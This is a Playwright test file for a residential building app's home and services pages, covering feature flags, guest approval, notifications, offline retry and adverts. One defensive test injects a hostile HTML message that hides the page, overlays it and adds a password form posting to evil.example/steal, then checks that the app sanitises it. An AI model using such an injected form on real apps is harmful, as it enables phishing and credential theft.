/*
 * Runs the building home page and the services page in a browser against a test API. Each test
 * signs in with signInAsResident, plans API replies where it needs other data than the default,
 * then checks the DOM, the app's store or the log of requests. Building 7 is the one where the
 * resident is approved; in 12 they are a guest until the re-check test approves them. A reply has
 * to be planned before the navigation that fetches it. A check that something is absent needs a
 * wait first, because it would also pass on a page still loading.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './support/fixtures';
import { readStore, signInAsResident } from './support/session';

const ALL_FLAGS = {
  ticket: true,
  social: true,
  corvantiskey: true,
  sorvanta: true,
  dalvex: true,
  shopify: true,
  mercavo: true,
  directory: true,
  'tovrix-valdorso': true,
  brellmont: false,
};

const tiles = (page: Page) => page.locator('app-building [data-tile]');
const featureCards = (page: Page) => page.locator('app-features app-feature-card button');

/**
 * Reads one attribute from all matches in page order, with null where it is missing. evaluateAll
 * does not wait for elements, so callers first expect something on the page to be visible;
 * otherwise they could get an empty list.
 */
async function attributes(locator: ReturnType<Page['locator']>, name: string): Promise<(string | null)[]> {
  return locator.evaluateAll((els, attr) => els.map((el) => el.getAttribute(attr)), name);
}

test.describe('building home page', () => {
  test('the tiles and feature cards follow the flags: false or missing hides them', async ({ page, api }) => {
    await signInAsResident(page, api);
    // Taking mercavo out leaves the key absent from the reply, while ticket and dalvex below are
    // sent as false, so both ways of being off are covered in one load.
    const { mercavo: _missing, ...flags } = ALL_FLAGS;
    await api.plan({
      method: 'GET',
      path: '/api/v1/app/7/services',
      status: 200,
      body: { ...flags, ticket: false, dalvex: false },
    });
    await page.goto('/home/7');
    await expect(featureCards(page).first()).toBeVisible();
    expect(await attributes(tiles(page), 'data-tile')).toEqual([
      'digital-board',
      'documents',
      'reservations',
      'useful-number',
      'sondaggi',
    ]);
    expect(await attributes(featureCards(page), 'data-feature')).toEqual([
      'corvantis-key',
      'sorvanta',
      'shopify',
      'directory',
      'tovrix-valdorso',
    ]);
  });

  test('a guest sees no door-key, insurance or reservations tile, no messages, and the pending card', async ({ page, api }) => {
    // Building 12 makes this resident a guest. corvantis-key, which building 7 shows under the
    // same flag, is absent here, so the role hides it and not the flag.
    await signInAsResident(page, api, { last_building_id: 12 });
    await api.plan({ method: 'GET', path: '/api/v1/app/12/services', status: 200, body: ALL_FLAGS });
    await page.goto('/home/12');
    await expect(page.locator('[data-test="account-not-approved"]')).toBeVisible();
    expect(await attributes(featureCards(page), 'data-feature')).toEqual(['sorvanta', 'dalvex', 'shopify', 'shopping', 'directory']);
    expect(await attributes(tiles(page), 'data-tile')).not.toContain('reservations');
    await expect(page.locator('app-highlighted-message')).toHaveCount(0);
    // The log shows that messages are not even requested for a guest, which the missing element
    // alone would not prove.
    expect(await api.requests({ path: '/api/v1/app/12/messages' })).toHaveLength(0);
  });

  test('the services page shows the building tiles a guest may use', async ({ page, api }) => {
    await signInAsResident(page, api, { last_building_id: 12 });
    await api.plan({ method: 'GET', path: '/api/v1/app/12/services', status: 200, body: ALL_FLAGS });
    await page.goto('/features');
    // The bare path is completed with the building from the store and a 13-digit number, the
    // length of a Date.now() value in milliseconds.
    await expect(page).toHaveURL(/\/features\/12\/\d{13}$/);
    const cards = page.locator('[data-page="features"] app-feature-card button');
    await expect(cards.first()).toBeVisible();
    expect(await attributes(cards, 'data-feature')).toEqual(['sorvanta', 'dalvex', 'shopify', 'shopping', 'directory']);
  });

  test('the bell counts the news and hides at 0', async ({ page, api }) => {
    await signInAsResident(page, api);
    await page.goto('/home/7');
    await expect(page.locator('[data-test="bell-badge"]')).toHaveText('4');
    await page.locator('[data-test="bell"]').click();
    await expect(page.locator('app-notifications')).toBeVisible();

    await api.plan({ method: 'GET', path: '/cv-messages/api/v1/messages/news', status: 200, body: [] });
    await page.goto('/home/7');
    await expect(page.locator('app-building [data-tile]').first()).toBeVisible();
    await page.waitForLoadState('networkidle');
    await expect(page.locator('[data-test="bell-badge"]')).toHaveCount(0);
  });

  test('switching building replaces the page with the other building home', async ({ page, api }) => {
    await signInAsResident(page, api);
    await page.goto('/home/7');
    const chip = page.locator('[data-test="card-building"]');
    await expect(chip).toContainText('Via Giuseppe Verdi 14');
    await chip.click();
    await page.locator('ion-action-sheet button', { hasText: 'Residenza dei Tigli' }).click();
    await expect(page).toHaveURL(/\/home\/12$/);
    // During the change both pages can be in the DOM, each with its chip; last() takes the newer
    // one and avoids a match on two elements.
    await expect(page.locator('[data-test="card-building"]').last()).toContainText('Corso Francia 102');
    await expect(page.locator('[data-test="account-not-approved"]')).toBeVisible();
    expect((await readStore(page))['last_building_id']).toBe(12);
  });

  test('the approval re-check shows the pending alert, and once approved stores the re-issued token', async ({ page, api }) => {
    const session = await signInAsResident(page, api, { last_building_id: 12 });
    await page.goto('/home/12');
    const recheck = page.locator('[data-test="check-if-still-guest"]');
    await recheck.click();
    const alert = page.locator('ion-alert');
    await expect(alert).toContainText('Approvazione account');
    // On the web "Next" only closes the alert: no mail composer opens.
    await alert.locator('button', { hasText: 'Avanti' }).click();
    await expect(alert).toHaveCount(0);

    // The test itself calls the API here to approve the account. It must sit between the two
    // re-checks: the first has to find the account pending, the second approved.
    await page.request.post('/api/v1/app/12/approval/stand-in', { headers: { Authorization: `Bearer ${session.token}` } });
    await recheck.click();
    await expect(page).toHaveURL(/\/home\/7\/\d{13}$/);
    const store = await readStore(page);
    expect(store['token']).not.toBe(session.token);
    const claims = store['decoded_token'] as { buildings: Record<string, { roles: string[] }> };
    expect(claims.buildings['12'].roles).toEqual(['user']);
    const mobile = await api.requests({ path: '/cv-users/api/v1/users/sign-in/mobile' });
    // The log keeps a token's header and claims: the mobile-token call went with the re-issued one.
    const [oldHead, oldClaims] = session.token.split('.');
    // If no call was logged, at(-1) gives undefined and this match fails; the next line alone
    // would pass on undefined.
    expect(mobile.at(-1)?.authorization).toMatch(/^Bearer /);
    expect(mobile.at(-1)?.authorization).not.toBe(`Bearer ${oldHead}.${oldClaims}.***`);
  });

  test('a double tap on the approval re-check asks once and leaves one alert and no loader', async ({ page, api }) => {
    await signInAsResident(page, api, { last_building_id: 12 });
    await page.goto('/home/12');
    await page.locator('[data-test="check-if-still-guest"]').dblclick();
    await expect(page.locator('ion-alert')).toContainText('Approvazione account');
    await page.waitForLoadState('networkidle');
    await expect(page.locator('ion-alert')).toHaveCount(1);
    await expect(page.locator('ion-loading')).toHaveCount(0);
    expect(await api.requests({ path: '/cv-users/api/v1/users/update/token' })).toHaveLength(1);
  });

  test("a message's hostile text neither blanks the app nor shows a form", async ({ page, api }) => {
    // Three pieces that would each take over the page if rendered as sent: a style rule hiding
    // header and content, a paragraph fixed over the whole window, and a form asking for a
    // password.
    const hostile =
      '<p>Avviso</p><style>ion-header,ion-content{visibility:hidden!important}</style>' +
      '<p style="position: fixed; inset: 0; z-index: 99999; background-color: white; color: red">Urgente</p>' +
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Accedi</button></form>';
    const message = {
      id: 501,
      type: 0,
      title: 'Avviso importante',
      message: hostile,
      user: { id: 90, name: 'Studio Ferri Amministrazioni', picture: 'user_man.jpg' },
      start: '2026-12-24T08:00:00Z',
      updated_at: '2026-12-24 08:00:00',
      attachments: [],
    };
    await signInAsResident(page, api);
    await api.plan({ method: 'GET', path: '/api/v1/app/7/messages', status: 200, body: { data: [message], total: 1, per_page: 10 } });
    await page.goto('/home/7');
    const card = page.locator('app-highlighted-message [data-message="501"]');
    await expect(card).toContainText('Avviso');
    // The paragraph's text stays while its placement goes: static is the browser's default
    // position, so the inline fixed value was not applied.
    await expect(card.locator('.preview p').last()).toHaveText('Urgente');
    expect(await card.locator('.preview p').last().evaluate((p) => getComputedStyle(p).position)).toBe('static');
    await expect(card.locator('form, input, button, style')).toHaveCount(0);
    await expect(tiles(page).first()).toBeVisible();
    await expect(page.locator('[data-page="home"]')).toBeVisible();
  });

  test('a message list that is not a list shows no messages, and the rest of the page works', async ({ page, api }) => {
    const errors: string[] = [];
    page.on('console', (line) => void (line.type() === 'error' && errors.push(line.text())));
    await signInAsResident(page, api);
    // A string has a length too, 1 for 'x', so a test of length alone would take it for a list
    // with one message.
    await api.plan({ method: 'GET', path: '/api/v1/app/7/messages', status: 200, body: { data: 'x', total: 1, per_page: 10 } });
    await page.goto('/home/7');
    await expect(tiles(page).first()).toBeVisible();
    await page.waitForLoadState('networkidle');
    await expect(page.locator('app-highlighted-message')).toHaveCount(0);
    expect(errors.filter((line) => line.includes('TypeError'))).toEqual([]);
  });

  test('going offline shows the offline card, and its retry reloads once online', async ({ page, api, context }) => {
    await signInAsResident(page, api);
    await page.goto('/home/7');
    await expect(tiles(page).first()).toBeVisible();
    // Home is already loaded, so the building switch below is a route change inside the app; a
    // full page load would fail offline.
    await context.setOffline(true);
    await page.locator('[data-test="card-building"]').click();
    await page.locator('ion-action-sheet button', { hasText: 'Residenza dei Tigli' }).click();
    await expect(page).toHaveURL(/\/home\/12$/);
    const card = page.locator('[data-test="no-connection"]');
    await expect(card).toBeVisible();
    await card.locator('[data-test="no-connection-retry"]').click();
    await expect(page.locator('ion-loading')).toBeVisible();
    await expect(card).toBeVisible();

    await context.setOffline(false);
    // Taken just before the tap so that the log is counted from this retry on; one services
    // request then means one reload.
    const since = Date.now();
    await card.locator('[data-test="no-connection-retry"]').click();
    await expect(page.locator('[data-test="account-not-approved"]')).toBeVisible();
    await expect(card).toHaveCount(0);
    expect(await api.requests({ path: '/api/v1/app/12/services', since })).toHaveLength(1);
  });

  test('an advert tap opens its in-app route and posts its counter', async ({ page, api }) => {
    await signInAsResident(page, api);
    await page.goto('/home/7');
    await expect(page.locator('[data-test="adv-brand"]')).toHaveText('Superleva');
    await expect(page.locator('app-adv[data-adv="503"]')).toHaveCount(0);
    await page.locator('app-adv[data-adv="502"]').click();
    await expect(page).toHaveURL(/\/directory\/7\/tabs\/home$/);
    // The counter may be logged after the URL has changed, so poll repeats the query until the
    // request is there.
    await expect.poll(async () => (await api.requests({ method: 'PUT', path: '/cv-building/api/v1/advs/7/tap/502' })).length).toBe(1);
  });

  test('a partner building shows its logo, NEWS and the residences carousel, whose card opens the residence', async ({ page, api }) => {
    await signInAsResident(page, api);
    // Here brellmont carries a string instead of false, and that string does three jobs: it turns
    // the partner layout on, names the logo file (vespira-12.png) and is stored under brellmont_7.
    await api.plan({
      method: 'GET',
      path: '/api/v1/app/7/services',
      status: 200,
      body: {
        ...ALL_FLAGS,
        brellmont: 'vespira-12',
        'brellmont-structures': [{ id: 31, name: '<it>Casa Vespira</it><en>Vespira House</en>', banner: { it: '/storage/advs/v-it.png' } }],
      },
    });
    await page.goto('/home/7');
    await expect(page.locator('[data-test="logo"]')).toHaveAttribute('src', '/assets/home/vespira-12.png');
    await expect(page.locator('[data-tile="digital-board"]')).toContainText('NEWS');
    const card = page.locator('app-brellmont-structures [data-structure="31"]');
    // The name holds both languages in tags and the Italian part is shown. toContainText reads the
    // DOM text, not its styled form, so the capitals are in the text itself and do not come from
    // CSS.
    await expect(card).toContainText('CASA VESPIRA');
    await card.click();
    await expect(page).toHaveURL(/\/bm-structures\/7\/31\?refer=home$/);
    expect((await readStore(page))['brellmont_7']).toBe('vespira-12');
  });
});
